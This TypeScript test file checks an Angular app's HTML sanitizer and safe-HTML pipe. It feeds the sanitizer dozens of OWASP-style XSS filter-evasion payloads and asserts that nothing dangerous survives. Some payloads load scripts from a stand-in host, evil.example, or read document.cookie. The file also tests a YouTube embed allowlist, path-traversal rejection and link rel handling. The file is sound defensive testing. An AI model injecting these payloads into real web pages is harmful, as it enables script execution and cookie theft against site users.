import { SecurityContext, provideZonelessChangeDetection } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { DomSanitizer } from '@angular/platform-browser';

import { SafeHtmlPipe } from './safe-html.pipe';
import { HtmlSanitizer, VIDEO_STILL_MARK } from './sanitize-html';

const VIDEO = 'https://www.youtube.com/embed/';
const APP = 'https://app.bravanta.test';
const sanitizer = new HtmlSanitizer(window, { videoPrefix: VIDEO, appOrigin: APP });

function parse(html: string): HTMLElement[] {
  const template = document.createElement('template');
  template.innerHTML = html;
  return [...template.content.querySelectorAll<HTMLElement>('*')];
}

const FORBIDDEN = new Set(['script', 'style', 'form', 'object', 'embed', 'base', 'meta', 'link', 'frame', 'frameset']);

/** What is left in sanitised markup that could run code, restyle the page or leave it. */
function dangers(html: string): string[] {
  const found: string[] = [];
  for (const element of parse(html)) {
    const tag = element.localName;
    if (FORBIDDEN.has(tag)) found.push(`<${tag}>`);
    if (tag === 'iframe' && !(element.getAttribute('src') ?? '').startsWith(VIDEO)) found.push('foreign iframe');
    for (const { name, value } of [...element.attributes]) {
      const address = value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase(); // eslint-disable-line no-control-regex
      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
      if (name === 'style' || name === 'srcdoc' || name === 'formaction') found.push(`${tag}[${name}]`);
      if (address.startsWith('javascript:') || address.startsWith('vbscript:')) found.push(`${tag}[${name}] script`);
      if (address.startsWith('data:') && !address.startsWith('data:image/')) found.push(`${tag}[${name}] data`);
      if (element.namespaceURI === 'http://www.w3.org/1998/Math/MathML' && name.endsWith('href')) found.push(`${tag}[${name}] MathML link`);
      if (name === VIDEO_STILL_MARK) found.push(`${tag}[${name}] forged still`);
    }
  }
  return found;
}

describe('HtmlSanitizer', () => {
  // The filter-evasion vectors of the OWASP cheat sheet that concern HTML, with a few mutation and SVG ones.
  it.each([
    `<SCRIPT SRC=https://evil.example/xss.js></SCRIPT>`,
    `<IMG SRC="javascript:alert('XSS');">`,
    `<IMG SRC=JaVaScRiPt:alert('XSS')>`,
    "<IMG SRC=`javascript:alert(\"RSnake says, 'XSS'\")`>",
    `<a onmouseover="alert(document.cookie)">xxs link</a>`,
    `<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>`,
    `<IMG SRC=# onmouseover="alert('xxs')">`,
    `<IMG SRC= onmouseover="alert('xxs')">`,
    `<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>`,
    `<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">`,
    `<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>`,
    `<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>`,
    `<IMG SRC="jav\tascript:alert('XSS');">`,
    `<IMG SRC="jav&#x09;ascript:alert('XSS');">`,
    `<IMG SRC="jav&#x0A;ascript:alert('XSS');">`,
    `<IMG SRC="jav&#x0D;ascript:alert('XSS');">`,
    `<IMG SRC=java\u0000script:alert("XSS")>`,
    `<IMG SRC=" &#14;  javascript:alert('XSS');">`,
    `<SCRIPT/XSS SRC="https://evil.example/xss.js"></SCRIPT>`,
    `<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^\`=alert("XSS")>`,
    `<<SCRIPT>alert("XSS");//\\<</SCRIPT>`,
    `<SCRIPT SRC=https://evil.example/xss.js?< B >`,
    `<SCRIPT SRC=//evil.example/.j>`,
    `<iframe src=https://evil.example/scriptlet.html <`,
    `</TITLE><SCRIPT>alert("XSS");</SCRIPT>`,
    `<INPUT TYPE="IMAGE" SRC="javascript:alert('XSS');">`,
    `<BODY BACKGROUND="javascript:alert('XSS')">`,
    `<IMG DYNSRC="javascript:alert('XSS')">`,
    `<IMG LOWSRC="javascript:alert('XSS')">`,
    `<STYLE>li {list-style-image: url("javascript:alert('XSS')");}</STYLE><UL><LI>XSS</br>`,
    `<IMG SRC='vbscript:msgbox("XSS")'>`,
    `<svg/onload=alert('XSS')>`,
    `<BODY ONLOAD=alert('XSS')>`,
    `<BGSOUND SRC="javascript:alert('XSS');">`,
    `<LINK REL="stylesheet" HREF="javascript:alert('XSS');">`,
    `<LINK REL="stylesheet" HREF="https://evil.example/xss.css">`,
    `<STYLE>@import'https://evil.example/xss.css';</STYLE>`,
    `<META HTTP-EQUIV="Link" Content="<https://evil.example/xss.css>; REL=stylesheet">`,
    `<STYLE>@im\\port'\\ja\\vasc\\ript:alert("XSS")';</STYLE>`,
    `<IMG STYLE="xss:expr/*XSS*/ession(alert('XSS'))">`,
    `exp/*<A STYLE='no\\xss:noxss("*//*");xss:ex/*XSS*//*/*/pression(alert("XSS"))'>`,
    `<STYLE>.XSS{background-image:url("javascript:alert('XSS')");}</STYLE><A CLASS=XSS></A>`,
    `<XSS STYLE="xss:expression(alert('XSS'))">`,
    `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert('XSS');">`,
    `<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">`,
    `<IFRAME SRC="javascript:alert('XSS');"></IFRAME>`,
    `<IFRAME SRC=# onmouseover="alert(document.cookie)"></IFRAME>`,
    `<FRAMESET><FRAME SRC="javascript:alert('XSS');"></FRAMESET>`,
    `<TABLE BACKGROUND="javascript:alert('XSS')">`,
    `<TABLE><TD BACKGROUND="javascript:alert('XSS')">`,
    `<DIV STYLE="background-image: url(javascript:alert('XSS'))">`,
    `<DIV STYLE="width: expression(alert('XSS'));">`,
    `<BASE HREF="javascript:alert('XSS');//">`,
    `<OBJECT TYPE="text/x-scriptlet" DATA="https://evil.example/scriptlet.html"></OBJECT>`,
    `<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIj48c2NyaXB0PmFsZXJ0KDEpPC9zY3JpcHQ+PC9zdmc+" type="image/svg+xml" AllowScriptAccess="always"></EMBED>`,
    `<XML ID="xss"><I><B><IMG SRC="javas<!-- -->cript:alert('XSS')"></B></I></XML>`,
    `<SCRIPT>document.write("<SCRI");</SCRIPT>PT SRC="https://evil.example/xss.js"></SCRIPT>`,
    `<SCRIPT a=">" SRC="https://evil.example/xss.js"></SCRIPT>`,
    `<a href="javascript&colon;alert(1)">x</a>`,
    `<a href="&#x6A;avascript:alert(1)">x</a>`,
    `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>`,
    `<img src="data:text/html,<script>alert(1)</script>">`,
    `<video src="data:text/html,alert(1)"></video>`,
    `<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>`,
    `<svg><style><img src=x onerror=alert(1)></style></svg>`,
    `<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>`,
    `<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>`,
    `<form action="javascript:alert(1)"><input type="submit"></form>`,
    `<button formaction="javascript:alert(1)">x</button>`,
    `<details open ontoggle=alert(1)>`,
    `<iframe srcdoc="<script>alert(1)</script>"></iframe>`,
    `<iframe src="${VIDEO}abc" srcdoc="<script>alert(1)</script>" onload="alert(1)"></iframe>`,
    `<iframe src="https://evil.example/embed/abc"></iframe>`,
    `<iframe src="https://www.youtube.com.evil.example/embed/abc"></iframe>`,
    `<iframe src="//www.youtube.com/embed/abc"></iframe>`,
    `<iframe src=" ${VIDEO}abc"></iframe>`,
    // WebKit follows the address of any MathML element as a link.
    `<math href="https://evil.example/"><mi>x</mi></math>`,
    `<math><mrow href="javascript:alert(1)"><mi xlink:href="https://evil.example/">x</mi></mrow></math>`,
    // The app's own video stills start a player: member markup must not pass for one.
    `<div class="thumb_youtube" id="0.1234" ${VIDEO_STILL_MARK} data-video-id="abc"><img src="https://img.test/a.jpg"></div>`,
    `<p ${VIDEO_STILL_MARK.toUpperCase()}="1">x</p>`,
  ])('leaves nothing dangerous of %s', (payload) => {
    expect(dangers(sanitizer.sanitize(payload))).toEqual([]);
  });

  const frameOf = (html: string) => parse(sanitizer.sanitize(html)).find((element) => element.localName === 'iframe');

  it('keeps a video frame of the video site, with its player attributes and the fixed permissions', () => {
    const frame = `<iframe src="${VIDEO}dQw4w9WgXcQ" allow="autoplay; encrypted-media" allowfullscreen frameborder="0"></iframe>`;
    const iframe = frameOf(`<p>Mira:</p>${frame}`)!;
    expect(iframe.getAttribute('src')).toBe(`${VIDEO}dQw4w9WgXcQ`);
    expect(iframe.hasAttribute('allowfullscreen')).toBe(true);
    expect(iframe.getAttribute('allow')).toBe('autoplay; encrypted-media; picture-in-picture');
  });

  it.each([
    ['camera and microphone', 'camera; microphone; geolocation *'],
    ['everything to every origin', "autoplay *; fullscreen 'src'; clipboard-write *; payment *"],
    ['nothing', null],
  ])('gives a frame asking for %s only the player permissions', (_case, allow) => {
    const asked = allow === null ? '' : ` allow="${allow}"`;
    expect(frameOf(`<iframe src="${VIDEO}abc"${asked}></iframe>`)?.getAttribute('allow')).toBe(
      'autoplay; encrypted-media; picture-in-picture',
    );
  });

  it.each([
    // Written back from its parsed parts: the address the browser would load.
    [`${VIDEO}dQw4w9WgXcQ?start=30&rel=0`, `${VIDEO}dQw4w9WgXcQ?start=30&rel=0`],
    ['HTTPS://WWW.YOUTUBE.COM:443/embed/abc', `${VIDEO}abc`],
    ['https://intruso:clave@www.youtube.com/embed/abc', `${VIDEO}abc`],
    [` ${VIDEO}abc#t=1 `, `${VIDEO}abc`],
    // Steps up the path, plain, encoded or with backslashes, leave the embed path: dropped.
    [`${VIDEO}../watch?v=abc`, null],
    [`${VIDEO}abc/../../redirect?q=https://evil.example`, null],
    [`${VIDEO}%2e%2e/%2E%2E/logout`, null],
    [`${VIDEO}.%2e/abc`, null],
    ['https://www.youtube.com/embed\\..\\account', null],
    // Not one video of the embed path.
    [VIDEO, null],
    [`${VIDEO}abc/def`, null],
    [`${VIDEO}abc%2Fdef`, null],
    ['https://www.youtube.com/embedded/abc', null],
    ['https://www.youtube.com/watch?v=abc', null],
    // Another origin.
    ['http://www.youtube.com/embed/abc', null],
    ['https://www.youtube.com:8443/embed/abc', null],
    ['https://www.youtube.com.evil.example/embed/abc', null],
    ['https://evil.example/embed/abc?https://www.youtube.com/embed/abc', null],
    ['//www.youtube.com/embed/abc', null],
    ['/embed/abc', null],
    ['', null],
  ])('a frame of %j is kept as %j', (src, kept) => {
    expect(frameOf(`<iframe src="${src}"></iframe>`)?.getAttribute('src') ?? null).toBe(kept);
  });

  it.each([
    ['formatting', '<p><b>Gran</b> <i>oferta</i> <u>hoy</u> <strong>ya</strong><br><em>fin</em></p><ul><li>uno</li></ul><h2>Título</h2>'],
    ['a picture', '<img src="https://img.bravanta.test/r/300/a.jpg" alt="Foto">'],
    ['a picture as data', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="">'],
    ['a link inside the app', '<a href="/tabs/home">Inicio</a>'],
    ['a mail link', '<a href="mailto:hola@bravanta.test">Escríbenos</a>'],
  ])('keeps %s unchanged', (_what, html) => {
    expect(sanitizer.sanitize(html)).toBe(html);
  });

  it.each([
    ['https://www.tienda.test/oferta', 'noopener noreferrer'],
    ['http://tienda.test/', 'noopener noreferrer'],
    [`${APP}/tabs/deals`, null],
    ['/tabs/deals', null],
  ])('gives a link and a map area to %s the rel %s', (href, rel) => {
    const html = `<a href="${href}">x</a><map name="m"><area shape="rect" coords="0,0,9,9" href="${href}" alt="x"></map>`;
    const links = parse(sanitizer.sanitize(html)).filter((element) => element.hasAttribute('href'));
    expect(links.map((link) => [link.localName, link.getAttribute('href'), link.getAttribute('rel')])).toEqual([
      ['a', href, rel],
      ['area', href, rel],
    ]);
  });

  it.each([
    ['https://www.tienda.test/oferta', null],
    ['//tienda.test/', null],
    [`${APP}/tabs/deals`, `${APP}/tabs/deals`],
    ['/tabs/deals', '/tabs/deals'],
  ])('an SVG link to %s keeps the address %s, in either attribute', (href, kept) => {
    const html = `<svg><a href="${href}"><text>x</text></a><a xlink:href="${href}"><text>y</text></a></svg>`;
    const links = parse(sanitizer.sanitize(html)).filter((element) => element.localName === 'a');
    expect(links.map((link) => link.getAttribute('href') ?? link.getAttribute('xlink:href'))).toEqual([kept, kept]);
    expect(links.map((link) => link.textContent)).toEqual(['x', 'y']);
  });

  it('adds to the rel that an outside link already has', () => {
    const [link] = parse(sanitizer.sanitize('<a href="https://tienda.test" rel="nofollow noopener">x</a>'));
    expect(link.getAttribute('rel')).toBe('nofollow noopener noreferrer');
  });

  it.each([null, undefined, ''])('gives empty markup for %s', (html) => {
    expect(sanitizer.sanitize(html)).toBe('');
  });
});

describe('SafeHtmlPipe', () => {
  it('marks the cleaned markup as trusted, video frame included', () => {
    TestBed.configureTestingModule({ providers: [provideZonelessChangeDetection(), SafeHtmlPipe] });
    const trusted = TestBed.inject(SafeHtmlPipe).transform(
      `<p onclick="alert(1)">Hola</p><iframe src="${VIDEO}abc"></iframe><script>alert(1)</script>`,
    );
    const markup = TestBed.inject(DomSanitizer).sanitize(SecurityContext.HTML, trusted);
    expect(markup).toBe(`<p>Hola</p><iframe src="${VIDEO}abc" allow="autoplay; encrypted-media; picture-in-picture"></iframe>`);
  });
});
